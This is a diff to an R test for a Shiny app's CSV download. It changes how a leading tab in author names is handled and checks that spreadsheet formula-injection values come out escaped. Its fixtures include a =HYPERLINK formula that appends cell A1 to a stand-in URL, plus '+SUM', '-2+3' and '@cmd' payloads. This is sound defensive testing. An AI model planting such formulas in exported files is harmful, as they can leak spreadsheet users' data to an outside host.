@@ -162,7 +162,8 @@ test_that("the app computes, draws and downloads what impact() gives, in a brows
   shot("5-forged-path.png")
 
   # a file without years: the default columns are those it allows, and a
-  # spreadsheet does not evaluate the names of its units
+  # spreadsheet does not evaluate the names of its units (a leading tab is
+  # trimmed as all white space is)
   hostile <- data.frame(
     Authors = c("=HYPERLINK(\"http://x\"&A1,\"click\")", "+SUM(1+1)", "-2+3", "@cmd",
                 "\tTab", "plain"),
@@ -176,7 +177,7 @@ test_that("the app computes, draws and downloads what impact() gives, in a brows
   down <- utils::read.csv(text = text, check.names = FALSE, stringsAsFactors = FALSE)
   expect_false("m_quotient" %in% names(down))
   expect_setequal(down$Authors, c("'=HYPERLINK(\"http://x\"&A1,\"click\")", "'+SUM(1+1)",
-                                  "'-2+3", "'@cmd", "'\tTab", "plain"))
+                                  "'-2+3", "'@cmd", "Tab", "plain"))
   expect_true(is.numeric(down$citations))
   expect_equal(down$citations[match("plain", down$Authors)], 1)
 
